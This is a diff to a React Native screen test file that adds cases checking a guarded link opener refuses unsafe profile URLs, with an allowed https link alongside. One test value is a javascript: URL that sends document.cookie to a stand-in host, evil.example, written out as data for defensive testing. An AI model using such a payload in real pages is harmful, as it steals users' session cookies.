@@ -14,6 +14,7 @@ import {
 import { SERVER_UNAVAILABLE_MESSAGE } from '../../api/failures';
 import { readFeatures, readPolicy, readProfile } from '../../model/profile';
 import { startProfileLoad } from '../../services/firstLoads';
+import { guardedOpener, LINK_REFUSED, openableSchemes } from '../../services/urlOpening';
 import { fakeServer, profileJson } from '../../testing/fakeServer';
 import { renderScreen, testServices } from '../../testing/renderScreen';
 import { bidiText } from '../../ui/bidi';
@@ -118,6 +119,31 @@ describe('HomeScreen', () => {
     expect(screen.queryByTestId('rules')).toBeNull();
     expect(screen.getByText('لا توجد تسجيلات اليوم بعد.')).toBeTruthy();
     expect(screen.getByTestId('services')).toBeTruthy();
+  });
+
+  it.each([
+    { webUrl: 'https://dawamo.test/e/emp', refused: false },
+    { webUrl: 'javascript:fetch("//evil.example/?"+document.cookie)', refused: true },
+    { webUrl: 'file:///sdcard/Download/page.html', refused: true },
+  ])('the personal web page $webUrl: refused $refused', async ({ webUrl, refused }) => {
+    const server = fakeServer();
+    server.on('GET /me', { status: 200, body: profileJson({ web_url: webUrl }) });
+    const open = jest.fn(async () => undefined);
+    const openUrl = guardedOpener(open, openableSchemes(['https://dawamo.test']));
+    renderScreen(
+      <HomeScreen token={TOKEN} onSignedOut={jest.fn()} />,
+      testServices(server.api, { openUrl }),
+    );
+    await screen.findByTestId('name');
+    fireEvent.press(screen.getByTestId('menu'));
+    fireEvent.press(await screen.findByText('فتح صفحتي في المتصفح'));
+    if (refused) {
+      expect(await screen.findByTestId('banner')).toHaveTextContent(LINK_REFUSED);
+      expect(open).not.toHaveBeenCalled();
+    } else {
+      await waitFor(() => expect(open).toHaveBeenCalledWith(webUrl));
+      expect(screen.queryByTestId('banner')).toBeNull();
+    }
   });
 
   it('leaves alone without self-service shows neither the card nor the menu entry', async () => {
